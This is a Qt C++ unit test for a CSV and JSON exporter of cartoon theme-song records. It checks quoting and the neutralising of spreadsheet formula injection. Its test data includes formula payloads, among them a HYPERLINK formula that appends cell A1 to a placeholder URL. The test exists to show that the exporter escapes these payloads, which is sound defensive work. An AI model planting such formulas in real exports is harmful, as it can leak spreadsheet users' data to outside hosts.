// The CSV export: a small collection written out in full by hand, and every
// text column with the texts that must be quoted, the ones a spreadsheet
// would run, guarded, and the numbers left bare; the JSON beside it keeps
// the file's texts as they are.
#include <QJsonObject>
#include <QTest>

#include "export/exportation.h"
#include "model/collection.h"
#include "model/cp1252.h"
#include "model/progression.h"
#include "tests/fixture/exports.h"
#include "tests/fixture/textes.h"
#include "writer/ecriture.h"

using namespace tirlou;
using namespace tirlou::essai;
using namespace tirlou::ecriture;

namespace {

// The text columns of the CSV that hold a text of the file, each with the
// place of that text in a record and in the JSON of an entry.
struct ColonneTexte {
    const char16_t *nom;
    QByteArray GeneriqueLibre::*champ = nullptr;
    QByteArray CreditsEmissionLibre::*credit = nullptr;
    QByteArray AuteursGeneriqueLibre::*auteur = nullptr;
};

const QList<ColonneTexte> &ColonnesTexte()
{
    static const QList<ColonneTexte> colonnes = {
        {u"NomFichier", &GeneriqueLibre::NomFichier},
        {u"DateFiche"}, // a text variant
        {u"Titre"}, // the show title's name
        {u"Intitule", &GeneriqueLibre::Intitule},
        {u"Paroles", &GeneriqueLibre::Paroles},
        {u"Complement", &GeneriqueLibre::Complement},
        {u"NomOriginal", nullptr, &CreditsEmissionLibre::NomOriginal},
        {u"Origine", nullptr, &CreditsEmissionLibre::Origine},
        {u"Interpretes", nullptr, nullptr, &AuteursGeneriqueLibre::Interpretes},
        {u"Parolier", nullptr, nullptr, &AuteursGeneriqueLibre::Parolier},
        {u"Compositeur", nullptr, nullptr, &AuteursGeneriqueLibre::Compositeur},
        {u"Editeur", nullptr, nullptr, &AuteursGeneriqueLibre::Editeur},
    };
    return colonnes;
}

// An entry whose text of column `colonne` is `octets`, read back.
Collection AvecTexte(const QString &colonne, const QByteArray &octets)
{
    GeneriqueLibre g = EntreeVide();
    g.IndexTitre = 1;
    QByteArray titre = "Galopin";
    for (const ColonneTexte &c : ColonnesTexte()) {
        if (colonne != S(c.nom))
            continue;
        if (c.champ)
            g.*c.champ = octets;
        else if (c.credit)
            g.Credits.*c.credit = octets;
        else if (c.auteur)
            g.Auteurs.*c.auteur = octets;
        else if (colonne == u"Titre")
            titre = octets;
        else {
            g.DateFiche.Type = VarTexte;
            g.DateFiche.Texte = octets;
        }
    }
    return UneEntree(g, titre);
}

// The text of column `colonne` in the JSON of an entry.
QJsonValue TexteJson(const QJsonObject &g, const QString &colonne)
{
    if (colonne == u"DateFiche")
        return g[u"DateFiche"][u"valeur"];
    if (colonne == u"Titre")
        return g[u"IndexTitre"][u"texte"];
    if (colonne == u"NomOriginal" || colonne == u"Origine")
        return g[u"Credits"][colonne];
    if (g.contains(colonne))
        return g[colonne];
    return g[u"Auteurs"][colonne];
}

} // namespace

class TestCsv : public QObject {
    Q_OBJECT

private slots:
    void csvComplet();
    void csvTexte_data();
    void csvTexte();
    void csvNombres();
};

// Two entries written out in full: quotes doubled, fields with a comma, a
// quote or a line end quoted, names beside numbers, CR LF between lines, the
// title's index from 0 and the volume from 1, empty where there is none.
void TestCsv::csvComplet()
{
    GeneriqueLibre a;
    a.NomFichier = "abc";
    a.DateFiche = Variant::Date(36526.5);
    a.Lettre = 0;
    a.Genre = 2;
    a.Etat = 1;
    a.IndexTitre = 1;
    a.Intitule = Cp(u"Le \"Grand\" Été, enfin");
    a.Paroles = "un\r\ndeux";
    a.AvecCredits = 1;
    a.Credits.TypeEmission = 0;
    a.Credits.Annee = 26;
    a.Credits.NumChaine = 1;
    a.Credits.AutresChaines = QByteArray("\x02\x05", 2);
    a.AvecGenerique = 1;
    a.Auteurs.Interpretes = "Odeline\r\net Firmulin";
    a.DansCollection = 1;
    a.Volume.Numero = 2;
    GeneriqueLibre b;
    b.NomFichier = "b";
    b.Genre = 200;
    b.Paroles = "x\ny";
    b.Credits.AutresChaines = QByteArray(1, char(255));
    b.Volume.Numero = 4; // in no volume all the same
    Collection c;
    QVERIFY(LireCollection(c, Fichier(3, Variant::Date(37000), {{Cp(u"Galopin"), {}}}, {a, b}),
                           SansProgression())
                .Cause
            == Arret::Aucun);
    const QString attendu = S(
        u"index,NomFichier,DateFiche,Lettre,Genre,GenreTexte,Etat,EtatTexte,IndexTitre,Titre,"
        u"Intitule,Paroles,ParolesCrlf,Complement,AvecCredits,TypeEmission,TypeEmissionTexte,"
        u"NomOriginal,Jour,Mois,Annee,AnneeDiffusion,NumChaine,Chaine,AutresChaines,"
        u"AutresChainesTextes,Origine,NbEpisodes,Duree,AvecGenerique,Interpretes,Parolier,"
        u"Compositeur,Editeur,DansCollection,Volume\r\n"
        u"0,abc,2000-01-01T12:00:00,A,2,France,1,Nouveauté,0,Galopin,"
        u"\"Le \"\"Grand\"\" Été, enfin\",\"un\ndeux\",1,,1,0,Dessin Animé,"
        u",0,0,26,1985,1,TF1,2 5,\"FR3, M6\",,0,0,1,\"Odeline\r\net Firmulin\",,,,1,3\r\n"
        u"1,b,,A,200,,0,,,,,\"x\ny\",0,,0,0,Dessin Animé,,0,0,0,,0,???,255,,,0,0,0,,,,,0,\r\n");
    QCOMPARE(QString::fromUtf8(ExporterCsv(c)), attendu);
}

void TestCsv::csvTexte_data()
{
    QTest::addColumn<QString>("colonne");
    QTest::addColumn<QByteArray>("octets");
    QTest::addColumn<QString>("cellule"); // as written, quotes and all

    for (const ColonneTexte &c : ColonnesTexte()) {
        const QString nom = S(c.nom);
        const bool paroles = nom == u"Paroles";
        const auto ligne = [&](const char *cas, const QByteArray &octets, const QString &cellule) {
            QTest::addRow("%s: %s", qPrintable(nom), cas) << nom << octets << cellule;
        };
        ligne("plain", "la la", S(u"la la"));
        ligne("accents", "\xC9t\xE9", S(u"Été"));
        ligne("a comma", "a,b", S(u"\"a,b\""));
        ligne("quotes", "le \"grand\"", S(u"\"le \"\"grand\"\"\""));
        ligne("a lone LF", "a\nb", S(u"\"a\nb\""));
        ligne("a lone CR", "a\rb", S(u"\"a\rb\""));
        ligne("CR LF", "a\r\nb", paroles ? S(u"\"a\nb\"") : S(u"\"a\r\nb\""));

        // What a spreadsheet would run gets an apostrophe, inside quotes.
        ligne("=", "=1+2", S(u"\"'=1+2\""));
        ligne("+", "+33 1 23", S(u"\"'+33 1 23\""));
        ligne("-", "-1", S(u"\"'-1\""));
        ligne("@", "@SOMME(A1)", S(u"\"'@SOMME(A1)\""));
        ligne("tab", "\t=1", S(u"\"'\t=1\""));
        ligne("CR", "\r=1", S(u"\"'\r=1\""));
        ligne("a link", "=HYPERLINK(\"http://exemple.invalid/?\"&A1,\"Clic\")",
              S(u"\"'=HYPERLINK(\"\"http://exemple.invalid/?\"\"&A1,\"\"Clic\"\")\""));
        ligne("= alone", "=", S(u"\"'=\""));
        ligne("accents after =", "=\xC9t\xE9", S(u"\"'=Été\""));
        // An apostrophe is added before those that were there, so that taking
        // one off gives the text back; an apostrophe before anything else is
        // left alone.
        ligne("an apostrophe, then =", "'=1", S(u"\"''=1\""));
        ligne("two apostrophes, then @", "''@a", S(u"\"'''@a\""));
        ligne("an apostrophe, then a letter", "'Allo", S(u"'Allo"));
        ligne("apostrophes alone", "''", S(u"''"));
        // Elsewhere than first, these run nothing.
        ligne("a space, then =", " =1", S(u" =1"));
        ligne("= inside", "1=1", S(u"1=1"));
        ligne("a hyphen inside", "Jean-Pierre", S(u"Jean-Pierre"));
        ligne("LF, then =", "\n=1", S(u"\"\n=1\""));
        // Lyrics whose CR LF are written LF begin with the LF.
        ligne("CR LF, then =", "\r\n=1", paroles ? S(u"\"\n=1\"") : S(u"\"'\r\n=1\""));
    }
}

// A text of the file in each text column of the CSV: quoted where a comma,
// a quote or a line end would break the row, guarded where a spreadsheet
// would run it, and the same text, untouched, in the JSON.
void TestCsv::csvTexte()
{
    QFETCH(QString, colonne);
    QFETCH(QByteArray, octets);
    QFETCH(QString, cellule);
    const Collection c = AvecTexte(colonne, octets);
    const QMap<QString, QString> ligne = LigneCsv(c);
    QCOMPARE(ligne.value(colonne), cellule);
    const QJsonObject g = Json(c, {})[u"generiques"][0].toObject();
    const QString texte = colonne == u"Paroles" ? ExporterParoles(octets).Texte
                                                : Decoder1252(octets);
    QCOMPARE(TexteJson(g, colonne).toString(), texte);
}

// Numbers are written bare, a minus sign first when they have one.
void TestCsv::csvNombres()
{
    GeneriqueLibre g = EntreeVide();
    g.DateFiche.Type = VarReel64;
    g.DateFiche.Nombre = -2.5;
    g.AvecCredits = 1;
    g.Credits.Annee = -2000;
    g.Credits.NbEpisodes = -5;
    const QMap<QString, QString> ligne = LigneCsv(UneEntree(g));
    QCOMPARE(ligne[S(u"DateFiche")], S(u"-2.5"));
    QCOMPARE(ligne[S(u"Annee")], S(u"-2000"));
    QCOMPARE(ligne[S(u"AnneeDiffusion")], S(u"-41"));
    QCOMPARE(ligne[S(u"NbEpisodes")], S(u"-5"));
}

QTEST_APPLESS_MAIN(TestCsv)
#include "tst_csv.moc"
